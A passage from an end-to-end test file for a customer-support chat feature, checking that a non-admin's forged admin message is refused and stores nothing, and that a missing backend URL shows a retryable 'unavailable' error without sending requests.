  const own = (await app.control({ action: 'support.seed', userName: 'reader', count: 0 })) as { sessionId: string };
  expect((await post({ session_id: own.sessionId, user_id: readerId, message: '我是客服', is_admin: true })).status).toBe(403);
  // Confirms that the refused inserts stored nothing, beyond having answered 403.
  expect((await inspect(app)).messages).toEqual([]);
});

test('without backend settings the page shows the unavailable error in the view and the strip, and retry gives the same', async ({ app }) => {
  const { page } = app;
  // Fetches the real script and changes only the `supabaseUrl` value, so the other hosts stay set
  // and signing in still works. The route must be in place before the app first loads.
  await page.route('**/app-hosts.js', async (route) => {
    const res = await route.fetch();
    const body = (await res.text()).replace(/"supabaseUrl":"[^"]*"/, '"supabaseUrl":""');
    await route.fulfill({ response: res, body });
  });
  await openSupport(app);
  const text = '客服服务暂时不可用，请稍后重试';
  await expect(page.getByTestId('support-error-view')).toContainText(text);
  await expect(page.getByRole('alert')).toHaveText(text);
  await page.getByRole('button', { name: '重试' }).click();
  // Retrying does not help, since the settings are the same; the same error has to return rather
  // than an endless wait.
  await expect(page.getByTestId('support-error-view')).toContainText(text);
  // The backend saw no request at all, neither on opening nor on the retry.
  expect((await inspect(app)).requests).toEqual([]);
  // The rest of the app is untouched.
  await page.getByRole('button', { name: '返回' }).click();
  await expect(page.getByTestId('character-card').first()).toBeVisible();
});
